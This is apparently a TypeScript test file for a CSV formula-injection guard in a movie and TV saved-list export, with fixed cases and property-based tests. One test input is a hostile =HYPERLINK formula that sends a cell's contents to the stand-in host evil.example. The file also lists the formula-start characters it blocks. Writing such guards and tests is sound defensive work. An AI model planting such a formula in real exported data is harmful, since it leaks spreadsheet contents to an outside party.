/*
 * Checks the formula guard of csvCell on fixed examples, then with generated titles that a whole
 * saved list keeps to it and still reads back with the same ids and kinds.
 */
import * as fc from 'fast-check';
import { describe, expect, it } from 'vitest';
import { csvCell, csvRecords } from './csv';
import { readSavedListFile, savedListCsv, type ExportedEntry } from './savedListFile';

/**
 * The same six characters as the pattern in csv.ts; one added only there would go unchecked by the
 * generated cases.
 */
const FORMULA_STARTS = ['=', '+', '-', '@', '\t', '\r'];

const cellsOf = (text: string) => [...csvRecords(text)].flatMap((record) => record.fields);

describe('csvCell', () => {
  it.each([
    [
      '=HYPERLINK("http://evil.example/?leak="&A1,"Click me")',
      `"'=HYPERLINK(""http://evil.example/?leak=""&A1,""Click me"")"`,
    ],
    ['+1', "'+1"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tcmd', "'\tcmd"],
    ['\rcmd', `"'\rcmd"`],
    // A control character in front is dropped before the check, so it cannot hide the formula.
    ['\u0001=1', "'=1"],
    ['Fight Club', 'Fight Club'],
    ['Mission: Impossible - Fallout', 'Mission: Impossible - Fallout'],
    ['', ''],
  ])('writes %j as %j', (raw, written) => {
    expect(csvCell(raw)).toBe(written);
  });

  // Random text seldom starts with a formula character, so the third generator puts one in front,
  // or a NUL, a quote or a space.
  const title = fc.oneof(
    fc.string(),
    fc.string({ unit: 'binary', maxLength: 30 }),
    fc.tuple(fc.constantFrom(...FORMULA_STARTS, '\u0000', '"', ' '), fc.string()).map(([a, b]) => a + b),
  );

  it('writes no cell that a spreadsheet would start as a formula, and the file reads back', () => {
    fc.assert(
      fc.property(fc.array(title, { maxLength: 8 }), (titles) => {
        // Ids count up from 1, so no entry repeats another and the list read back can be compared
        // in full.
        const entries: ExportedEntry[] = titles.map((text, at) => ({
          id: at + 1,
          mediaType: at % 2 === 0 ? 'movie' : 'tv',
          title: text,
          year: text.slice(0, 4),
        }));
        const file = savedListCsv(entries);
        // An empty cell has no first character, so undefined is looked up and the check passes.
        for (const cell of cellsOf(file)) expect(FORMULA_STARTS).not.toContain(cell[0]);
        expect(readSavedListFile(file)).toEqual({
          ok: true,
          entries: entries.map(({ id, mediaType }) => ({ id, mediaType })),
        });
      }),
      { numRuns: 400 },
    );
  });
});
